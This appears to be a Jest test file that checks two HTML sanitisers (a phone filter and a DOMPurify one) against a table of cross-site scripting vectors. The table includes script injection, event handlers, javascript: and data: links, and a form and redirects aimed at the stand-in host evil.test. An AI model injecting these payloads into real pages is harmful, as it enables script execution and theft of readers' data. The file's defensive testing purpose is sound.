/*
 * Runs a table of hostile markup and a sample of reading markup through both sanitisers, the token
 * filter for phones and the DOMPurify one for browsers. Results are parsed again by jsdom and
 * judged as elements and attributes, so the two may write the same markup differently.
 * `activeParts` is the judge: it has to report something for the raw vectors, bar one, and nothing
 * once they are sanitised. Its allow-lists come from the same policy module as the sanitisers'
 * own, so a tag or attribute added there passes here too.
 */
import DOMPurify from 'dompurify';
import { JSDOM } from 'jsdom';

import { READER_ATTRIBUTES, READER_TAGS } from './policy';
import { readerSanitiser } from './dom-sanitiser';
// Jest, like the phones, resolves the plain name to the plain file.
import { sanitiseReaderHtml as sanitiseOnPhones } from './sanitise';
import type { SanitiseReaderHtml } from './sanitise.types';

/**
 * The path has a folder in it so that resolving shows: `../guide` climbs out of `posts/` and
 * becomes `/guide` on the same host.
 */
const PAGE = 'https://blog.example.test/posts/7';
const { window } = new JSDOM('');
/**
 * Order counts: the last test picks the web sanitiser by its place, `sanitisers[1]`.
 */
const sanitisers: [platform: string, sanitise: SanitiseReaderHtml][] = [
  ['phones', sanitiseOnPhones],
  // jsdom's window stands in for the browser's; DOMPurify asks only for its DOM.
  ['the web', readerSanitiser(DOMPurify(window as unknown as Parameters<typeof DOMPurify>[0]))],
];

/**
 * Widened to plain strings, since `has` is asked about whatever tag the parser finds, not just the
 * listed ones.
 */
const ALLOWED_TAGS = new Set<string>(READER_TAGS);
// The web adds these to every link it keeps.
const ADDED_TO_LINKS = new Set(['target', 'rel']);
/**
 * Demands an absolute address, so a relative one such as `/dashboard` is a finding until it has
 * been resolved against the page.
 */
const WEB_OR_PICTURE = /^(https?:\/\/|data:image\/(png|jpeg|gif|webp|avif);base64,)/;

/** Every way the markup could still act once a browser parses it, as a list of findings. */
function activeParts(html: string): string[] {
  // The explicit body tag keeps leading meta, base, link and style elements in the body; without
  // it the parser would put them in the head, where the query below does not look. jsdom runs no
  // scripts unless told to, so raw vectors are parsed but not executed.
  const doc = new JSDOM(`<!doctype html><body>${html}`).window.document;
  const found: string[] = [];
  for (const element of doc.body.querySelectorAll('*')) {
    const tag = element.tagName.toLowerCase();
    if (!ALLOWED_TAGS.has(tag)) found.push(`<${tag}>`);
    for (const { name, value } of element.attributes) {
      const allowed = READER_ATTRIBUTES[tag]?.includes(name) || (tag === 'a' && ADDED_TO_LINKS.has(name));
      if (!allowed) found.push(`${tag}[${name}]`);
      // The parser has already decoded the value, so `&#106;avascript&#58;alert(1)` is tested as
      // `javascript:alert(1)`.
      if (['href', 'src', 'cite'].includes(name) && !WEB_OR_PICTURE.test(value)) found.push(`${tag}[${name}=${value}]`);
    }
  }
  return found;
}

/**
 * The names are test titles, and the filter below picks one vector out by its name: rename that
 * entry in both places.
 */
const VECTORS: [name: string, html: string][] = [
  ['a script element', '<p>a</p><script>window.top.hit = 1</script>'],
  ['a script in capitals with attributes', '<SCRIPT type="text/javascript" SRC="https://evil.test/x.js"></SCRIPT>'],
  ['a split script tag', '<scr<script>ipt>alert(1)</scr</script>ipt>'],
  ['an error handler', '<img src="x.png" onerror="alert(1)">'],
  [
    'handlers on any element',
    '<p onclick="alert(1)" onmouseover=alert(1)>x</p><details open ontoggle=alert(1)>y</details>',
  ],
  ['a javascript: link', '<a href="javascript:alert(1)">x</a>'],
  ['a javascript: link in mixed case with blanks', '<a href=" JaVa\tScRiPt:alert(1)">x</a>'],
  ['a javascript: link written with entities', '<a href="&#106;avascript&#58;alert(1)">x</a>'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['a data:text/html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  [
    'an app scheme link',
    '<a href="quorl://dashboard">x</a><a href="intent://x#Intent;end">y</a><a href="file:///etc/hosts">z</a>',
  ],
  ['a script inside svg', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  ['svg with a load handler', '<svg onload="alert(1)"><circle r="4"/></svg>'],
  [
    'a math trick',
    '<math><mi xlink:href="javascript:alert(1)">x</mi><maction actiontype="statusline">y</maction></math>',
  ],
  ['an svg picture as data', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
  ['a frame', '<iframe src="https://evil.test/"></iframe><iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  [
    'plugins',
    '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf"><applet code="X"></applet>',
  ],
  [
    'a form',
    '<form action="https://evil.test/steal"><input name="q"><button formaction="javascript:alert(1)">Go</button></form>',
  ],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/">'],
  ['a base address', '<base href="https://evil.test/"><a href="/x">x</a>'],
  ['a style element', '<style>body { display: none }</style><p>x</p>'],
  [
    'a style sheet link',
    '<link rel="stylesheet" href="https://evil.test/x.css"><link rel="import" href="https://evil.test/x.html">',
  ],
  ['inline style', '<p style="background: url(javascript:alert(1)); position: fixed">x</p>'],
  [
    'a srcset with javascript:',
    '<img src="ok.png" srcset="javascript:alert(1) 1x, https://evil.test/a.png 2x"><picture><source srcset="javascript:alert(1)"></picture>',
  ],
  ['a comment hiding markup', '<!--<img src=x onerror=alert(1)>--><p>x</p>'],
  ['markup hidden in noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
  ['a template', '<template><img src=x onerror=alert(1)></template>'],
  ['ids, classes, data and aria attributes', '<div id="app" class="x" data-x="1" aria-label="y" name="z">x</div>'],
  ['a link aimed at the app itself', '<a href="/dashboard" target="_top">x</a><a href="#top" target="_parent">y</a>'],
];

// The check above must see each vector for what it is, or passing it proves nothing.
it.each(VECTORS.filter(([name]) => name !== 'a comment hiding markup'))(
  'finds %s active before sanitising',
  (_name, html) => {
    // The comment vector is left out because its image stays inside a comment node, which `*` does
    // not match, and the paragraph beside it is allowed: its list is empty even before sanitising.
    expect(activeParts(html)).not.toEqual([]);
  },
);

describe.each(sanitisers)('the reader sanitiser on %s', (_platform, sanitise) => {
  it.each(VECTORS)('leaves nothing active of %s', (_name, html) => {
    // Empty output would pass here too, so the two tests below also check that reading text
    // survives.
    expect(activeParts(sanitise(html, PAGE))).toEqual([]);
  });

  // `activeParts` looks at tags and attributes alone, so script source left behind as plain text
  // would get past it.
  it('drops what scripts, styles, frames and templates hold, not just their tags', () => {
    const out = sanitise(
      '<p>kept</p><script>var secret</script><style>.x{}</style><template>hidden</template><svg><text>vector</text></svg>',
      PAGE,
    );
    expect(out).toContain('kept');
    for (const gone of ['secret', '.x{}', 'hidden', 'vector']) expect(out).not.toContain(gone);
  });

  it('keeps the reading markup, resolving its links and pictures against the page', () => {
    const html = [
      '<h2>Setup</h2><p>Read <a href="../guide">the guide</a> or <a href="https://other.test/a?b=1&amp;c=2">this</a>.</p>',
      '<img src="/images/a.png" alt="A chart" width="480" height="270"><img src="data:image/png;base64,iVBORw0KGgo=" alt="">',
      '<pre><code>let x = 1 &lt; 2;</code></pre><blockquote><p>Quoted</p></blockquote><ul><li>one</li></ul>',
    ].join('');
    const doc = new JSDOM(`<body>${sanitise(html, PAGE)}`).window.document;
    // The second address is written with `&amp;` and must read back with a single `&`, which fails
    // if a sanitiser escapes it twice.
    expect([...doc.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual([
      'https://blog.example.test/guide',
      'https://other.test/a?b=1&c=2',
    ]);
    // The inlined picture comes back as it was: `readerUrl` returns it before any resolving.
    expect([...doc.querySelectorAll('img')].map((img) => img.getAttribute('src'))).toEqual([
      'https://blog.example.test/images/a.png',
      'data:image/png;base64,iVBORw0KGgo=',
    ]);
    expect(doc.querySelector('img')?.getAttribute('alt')).toBe('A chart');
    expect(doc.querySelector('h2')?.textContent).toBe('Setup');
    expect(doc.querySelector('pre code')?.textContent).toBe('let x = 1 < 2;');
    expect(doc.querySelector('blockquote p')?.textContent).toBe('Quoted');
    expect(doc.querySelector('ul li')?.textContent).toBe('one');
  });
});

it("sends the web build's links to a tab of their own that learns nothing of the reader", () => {
  const [, sanitiseOnWeb] = sanitisers[1]!;
  // The link's own `_self` goes first, being off the allow-list; the hook that sets `_blank` runs
  // after that filtering, so its additions stay. The phones' filter adds neither attribute, hence
  // a test for the web alone.
  const doc = new JSDOM(`<body>${sanitiseOnWeb('<a href="https://a.test/" target="_self">x</a>', PAGE)}`).window
    .document;
  const link = doc.querySelector('a')!;
  expect([link.getAttribute('target'), link.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer']);
});
